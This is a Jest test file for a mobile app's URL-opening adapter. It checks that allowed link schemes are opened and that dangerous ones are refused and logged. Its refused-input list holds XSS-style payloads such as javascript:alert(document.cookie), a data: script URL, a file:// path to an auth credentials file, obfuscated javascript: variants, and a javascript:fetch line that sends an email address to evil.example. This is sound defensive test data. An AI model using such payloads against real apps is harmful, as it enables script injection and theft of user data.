import fc from 'fast-check';
import { Linking } from 'react-native';
import type { UrlOpener } from './types';

// The manifest's scheme, as the native configuration hands it to the app.
jest.mock('expo-constants', () => ({ expoConfig: { scheme: 'quellvan' } }));

// The setup replaces the adapter by its fake; these tests are about the implementations.
const device = jest.requireActual<{ urlOpener: UrlOpener }>('./index').urlOpener;
const web = jest.requireActual<{ urlOpener: UrlOpener }>('./index.web').urlOpener;

const OPENABLE = [
  'https://www.quellvan.de/reset-password/',
  'http://localhost:8090/help',
  'tel:+49 170 1234567',
  'mailto:support@quellvan.test?subject=Hallo',
  'market://details?id=com.quellvan.mobile',
  'geo:47.99,7.85',
  'quellvan://my/bookings/details/7001',
  'HTTPS://WWW.QUELLVAN.DE',
];

const REFUSED = [
  'javascript:alert(1)',
  'JavaScript:alert(document.cookie)',
  'vbscript:msgbox(1)',
  'intent://scan/#Intent;scheme=zxing;package=com.evil;end',
  'data:text/html,<script>alert(1)</script>',
  'file:///data/data/com.quellvan.mobile/shared_prefs/auth.xml',
  'content://com.android.contacts/contacts',
  'blob:https://www.quellvan.de/5d1c',
  'sms:+491701234567',
  'quellvan.staging://my/chat/33',
  ' javascript:alert(1)',
  '\tjavascript:alert(1)',
  'java\nscript:alert(1)',
  '//evil.example/x',
  '/relative/path',
  '',
];

let systemOpened: jest.SpyInstance;
let windowOpened: jest.Mock;

beforeEach(() => {
  // The system answers an opened link with true; React Native's types say nothing of it.
  systemOpened = jest.spyOn(Linking, 'openURL').mockResolvedValue(true as never);
  systemOpened.mockClear();
  jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
  windowOpened = jest.fn();
  (globalThis as unknown as { open: jest.Mock }).open = windowOpened;
  jest.spyOn(console, 'warn').mockImplementation(() => undefined);
});
afterEach(() => jest.restoreAllMocks());

describe.each([
  ['device', device, () => systemOpened.mock.calls.map(([url]) => url)],
  ['web', web, () => windowOpened.mock.calls.map(([url]) => url)],
])('the %s link opener', (_platform, opener, handedOn) => {
  it.each(OPENABLE)('hands %s on', async (url) => {
    await expect(opener.openURL(url)).resolves.toBe(true);
    await expect(opener.canOpenURL(url)).resolves.toBe(true);
    expect(handedOn()).toEqual([url]);
  });

  it.each(REFUSED)('refuses %p and says so in the log', async (url) => {
    await expect(opener.openURL(url)).resolves.toBe(false);
    await expect(opener.canOpenURL(url)).resolves.toBe(false);
    expect(handedOn()).toEqual([]);
    expect(console.warn).toHaveBeenCalledTimes(1);
  });

  it('logs the refused scheme, not the address', async () => {
    await opener.openURL('javascript:fetch("https://evil.example/?u=tina@example.de")');
    expect(console.warn).toHaveBeenCalledWith('A link with the scheme "javascript" is not opened');
  });

  it('hands on only the allowed schemes, whatever the text', async () => {
    const scheme = fc.oneof(
      fc.constantFrom('https', 'http', 'javascript', 'data', 'vbscript', 'file', 'quellvan'),
      fc.stringMatching(/^[a-zA-Z][a-zA-Z0-9+.-]{0,8}$/),
    );
    const url = fc.oneof(
      fc
        .tuple(fc.string({ maxLength: 2 }), scheme, fc.string({ maxLength: 12 }))
        .map(([before, name, rest]) => `${before}${name}:${rest}`),
      fc.string(),
    );
    await fc.assert(
      fc.asyncProperty(url, async (text) => {
        systemOpened.mockClear();
        windowOpened.mockClear();
        const opened = (await opener.openURL(text)) === true;
        const named = /^([a-z][a-z\d+.-]*):/i.exec(text)?.[1].toLowerCase();
        const allowed = ['http', 'https', 'tel', 'mailto', 'market', 'geo', 'quellvan'];
        expect(opened).toBe(named !== undefined && allowed.includes(named));
        expect(handedOn()).toEqual(opened ? [text] : []);
      }),
      { numRuns: 1000 },
    );
  });
});
